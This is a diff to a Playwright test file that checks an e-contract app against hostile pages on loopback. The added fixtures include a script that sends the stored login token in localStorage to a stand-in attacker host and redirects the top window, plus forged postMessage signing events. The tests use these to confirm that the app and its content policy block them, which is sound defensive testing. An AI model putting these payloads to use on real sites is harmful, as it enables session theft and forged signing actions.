@@ -1,11 +1,14 @@
 import assert from 'node:assert/strict';
+import { createServer } from 'node:http';
+import type { AddressInfo } from 'node:net';
 import { after, test } from 'node:test';
-import { openApp, RETURNING, shutdown } from './harness';
+import type { Page } from 'playwright-core';
+import { openApp, RETURNING, shown, shutdown } from './harness';
 
 after(shutdown);
 
 type Nav = { __kalvoNav: { push(n: string): void; routes(): { routeName: string }[] } };
-const stackNames = (page: import('playwright-core').Page) =>
+const stackNames = (page: Page) =>
   page.evaluate(() => (window as unknown as Nav).__kalvoNav.routes().map((r) => r.routeName));
 
 test('a returning member lands on the four tabs; tabs switch; a pushed route opens and back returns', async () => {
@@ -68,4 +71,210 @@ test("the page's requests reach the fake backend on its own origin", async () =>
   assert.ok(api.length > 0);
   for (const u of api) assert.equal(new URL(u).origin, app.base);
   await app.close();
+});
+
+// ---------- hostile pages: other origins on loopback ----------
+
+interface Site {
+  origin: string;
+  /** the pages it serves by path; anything else is a 404 */
+  pages: Record<string, string>;
+  /** paths (with query) it was asked for */
+  hits: string[];
+  close(): Promise<void>;
+}
+
+/** A site on another port of loopback, so another origin than the app's. */
+async function site(): Promise<Site> {
+  const s: Site = { origin: '', pages: {}, hits: [], close: async () => undefined };
+  const server = createServer((req, res) => {
+    s.hits.push(req.url ?? '');
+    const page = s.pages[(req.url ?? '').split('?')[0]];
+    res.writeHead(page === undefined ? 404 : 200, { 'content-type': 'text/html; charset=utf-8' });
+    res.end(page ?? 'not found');
+  });
+  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
+  s.origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
+  s.close = () => new Promise((r) => server.close(() => r()));
+  return s;
+}
+
+type RouteNav = { __kalvoNav: { push(n: string, p?: object): void } };
+const push = (page: Page, name: string, params: object) =>
+  page.evaluate(([n, p]) => (window as unknown as RouteNav).__kalvoNav.push(n, p), [name, params] as const);
+
+/** Storage of a logged-in member, so a request the app sends carries a real token. */
+async function member(base: string) {
+  const res = await fetch(`${base}/users/login`, {
+    method: 'POST',
+    headers: { 'Content-Type': 'application/json' },
+    body: JSON.stringify({ userName: 'buyer0001', userPassword: 'buyer2026' }),
+  });
+  const user = ((await res.json()) as { data: Record<string, unknown> }).data;
+  return { ...RETURNING, USERINFORMATION: JSON.stringify(user), AUTHMINE: '{"auth":true}' };
+}
+
+async function baseUrl(): Promise<string> {
+  const probe = await openApp();
+  await probe.close();
+  return probe.base;
+}
+
+test("the signing page's messages count only while the frame shows the signing site", async () => {
+  const base = await baseUrl();
+  const [signer, attacker] = [await site(), await site()];
+  const result = {
+    hasNext: 'true',
+    contractIdApi: 'esign-1',
+    comId: 101,
+    contractMainId: 1,
+    contractAttachmentId: 95011,
+  };
+  signer.pages['/sign'] = `<script>
+    // back on the signing site, its own message is taken: it ends the refusal offer
+    if (location.search === '?back') parent.postMessage('hello from the signing page', '*');
+    else setTimeout(function () { location.href = '${attacker.origin}/evil'; }, 300);
+  </script>`;
+  // the frame has left for another site, which speaks to the app as the signing page would
+  attacker.pages['/evil'] = `<script>
+    parent.postMessage('contractDetail', '*');
+    parent.postMessage(${JSON.stringify(JSON.stringify(result))}, '*');
+    parent.postMessage('backToContract', '*');
+    setTimeout(function () { location.href = '${signer.origin}/sign?back'; }, 800);
+  </script>`;
+  // the app's own check, without the page's content policy in front of it
+  const app = await openApp({ storage: await member(base), bypassCSP: true });
+  const { page } = app;
+  const sent: string[] = [];
+  page.on('request', (r) => sent.push(new URL(r.url()).pathname));
+
+  await push(page, 'ShowContract', {
+    url: `${signer.origin}/sign`,
+    comId: 101,
+    contractId: 1,
+    contractAttachmentId: 95011,
+  });
+  await shown(page, '拒绝签署').waitFor();
+  await shown(page, '拒绝签署').waitFor({ state: 'detached', timeout: 20000 });
+
+  assert.deepEqual(attacker.hits, ['/evil']);
+  assert.deepEqual(signer.hits, ['/sign', '/sign?back']);
+  assert.deepEqual(await stackNames(page), ['Home', 'ShowContract']);
+  assert.deepEqual(
+    sent.filter((p) => p.startsWith('/econtract/') || p.startsWith('/rn/contract')),
+    [],
+  );
+  await app.close();
+  await Promise.all([signer.close(), attacker.close()]);
+});
+
+test('the contract document view loads only documents of the backend, and only as PDFs', async () => {
+  const base = await baseUrl();
+  const attacker = await site();
+  // a page that, framed in the app's origin, would read the token and take the app elsewhere
+  const thief = `<script>
+    try { new Image().src = '${attacker.origin}/stolen?' + encodeURIComponent(localStorage.getItem('USERINFORMATION')); } catch (e) {}
+    try { top.location.href = '${attacker.origin}/away'; } catch (e) {}
+  </script>`;
+  attacker.pages['/contract.pdf'] = thief;
+  const app = await openApp({ storage: await member(base), bypassCSP: true });
+  const { page } = app;
+  // the backend's document path answering with a page instead of a PDF
+  await page.route('**/econtract/document?contractAttachmentId=666*', (r) =>
+    r.fulfill({ status: 200, contentType: 'text/html', body: thief }),
+  );
+  const documentView = async (url: string) => {
+    await push(page, 'PDFView', { url });
+    await shown(page, '合同预览').waitFor();
+    await page.waitForTimeout(800);
+    const src = await page
+      .locator('iframe[title="pdf"]')
+      .getAttribute('src', { timeout: 100 })
+      .catch(() => null);
+    await page.evaluate(() => (window as unknown as { __kalvoNav: { back(): void } }).__kalvoNav.back());
+    await page.getByText('合同预览').waitFor({ state: 'detached' });
+    return src;
+  };
+  for (const url of [
+    `${attacker.origin}/contract.pdf`,
+    `//${new URL(attacker.origin).host}/contract.pdf`,
+    '/index.html?contract.pdf',
+    `${base}/esign/sign?ticket=x&contract.pdf`,
+    `${base}/econtract/document?contractAttachmentId=666&name=contract.pdf`,
+  ]) {
+    assert.equal(await documentView(url), null, url);
+  }
+  assert.equal(page.url(), `${base}/`);
+  assert.deepEqual(attacker.hits, []);
+
+  // the backend's own document is shown, from the bytes it sent
+  const src = await documentView(`${base}/econtract/document?contractAttachmentId=90011&name=HT.pdf`);
+  assert.match(src ?? '', /^blob:/);
+  await app.close();
+  await attacker.close();
+});
+
+test("an article's reported height is capped at 20 screen heights", async () => {
+  const app = await openApp({ storage: RETURNING });
+  const { page } = app;
+  await page.route('**/news/detail?**', (r) =>
+    r.fulfill({
+      contentType: 'application/json',
+      body: JSON.stringify({
+        status: 1,
+        data: { title: '长文', content: '<div style="height:99999999px">正文</div>' },
+      }),
+    }),
+  );
+  await push(page, 'FastInfoDetail', { data: { url: 'tall' }, title: '资讯' });
+  const view = page.getByTestId('html-view').last();
+  const screenHeight = page.viewportSize()!.height;
+  // the report arrived once the view is taller than a screen
+  await page.waitForFunction(
+    (h) =>
+      Array.from(document.querySelectorAll('[data-testid="html-view"]')).some(
+        (v) => v.getBoundingClientRect().height > h,
+      ),
+    screenHeight,
+  );
+  const height = (await view.boundingBox())!.height;
+  assert.ok(height <= 20 * screenHeight, `the view is ${height} high`);
+  assert.deepEqual(app.errors, []);
+  await app.close();
+});
+
+test("the page's content policy keeps frames, requests and scripts on the app's own origin", async () => {
+  const attacker = await site();
+  attacker.pages['/frame'] = '<p>framed</p>';
+  attacker.pages['/script.js'] = 'window.__injected = true;';
+  const app = await openApp({ storage: RETURNING });
+  const { page } = app;
+  const refused = await page.evaluate(async (origin) => {
+    const seen: string[] = [];
+    document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
+    const frame = document.createElement('iframe');
+    frame.src = `${origin}/frame`;
+    document.body.appendChild(frame);
+    const script = document.createElement('script');
+    script.src = `${origin}/script.js`;
+    document.body.appendChild(script);
+    const fetched = await fetch(`${origin}/data`).then(
+      () => 'fetched',
+      () => 'refused',
+    );
+    const inline = document.createElement('script');
+    inline.textContent = 'window.__inline = true;';
+    document.body.appendChild(inline);
+    await new Promise((r) => setTimeout(r, 500));
+    const ran = (window as unknown as Record<string, unknown>).__inline === true || '__injected' in window;
+    return { seen: [...new Set(seen)].sort(), fetched, ran };
+  }, attacker.origin);
+  assert.deepEqual(refused, {
+    seen: ['connect-src', 'frame-src', 'script-src-elem'],
+    fetched: 'refused',
+    ran: false,
+  });
+  assert.deepEqual(attacker.hits, []);
+  await app.close();
+  await attacker.close();
 });
